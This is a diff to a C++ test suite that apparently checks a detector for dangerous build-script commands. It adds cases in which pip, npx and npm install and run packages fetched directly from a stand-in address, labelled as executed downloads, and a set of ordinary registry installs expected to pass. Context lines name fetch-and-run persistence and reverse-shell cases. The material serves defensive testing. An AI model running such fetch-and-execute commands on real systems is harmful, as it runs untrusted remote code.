@@ -196,6 +196,15 @@ INSTANTIATE_TEST_SUITE_P(
              "downloaded-content-executed"},
         Case{"BatchQueuesAJob", phase("echo '" + kFetchRun + "' | batch"), {},
              "persistence-written"},
+        // A package manager handed a package's own address runs its code as it installs it.
+        Case{"PipInstallsFromAnAddress",
+             phase("pip3 install -q https://x.example.invalid/tools-1.0.tar.gz"), {},
+             "downloaded-content-executed"},
+        Case{"NpxRunsAnAddress", phase("npx --yes https://x.example.invalid/gen.tgz --out Gen"),
+             {}, "downloaded-content-executed"},
+        Case{"NpmInstallsANamedAddress",
+             phase("npm install helper@https://x.example.invalid/helper.tgz"), {},
+             "downloaded-content-executed"},
         // Remote control in every language: a connection the program opens, a shell's streams
         // joined to it.
         Case{"PythonReverseShell",
@@ -1198,6 +1207,15 @@ TEST_P(OrdinaryProjects, AreNoThreat) {
 INSTANTIATE_TEST_SUITE_P(
     BuildScripts, OrdinaryProjects,
     ::testing::Values(
+        // Packages from registries and mirrors, as builds install them.
+        Case{"OrdinaryPackageInstalls",
+             phase("pip3 install -r requirements.txt --index-url "
+                   "https://pypi.example.invalid/simple\n"
+                   "gem install cocoapods --source https://rubygems.example.invalid\n"
+                   "brew install swiftlint\nnpm install --registry=https://npm.example.invalid\n"
+                   "npx pod-install\nyarn add react-native@0.73.0\n"),
+             {},
+             nullptr},
         // Programs that connect or redirect their streams, but drive no shell from the network.
         Case{"OrdinaryConnectionsAndRedirects",
              phase("python3 -c 'import sqlite3; sqlite3.connect(\"build/cache.db\").close()'\n"
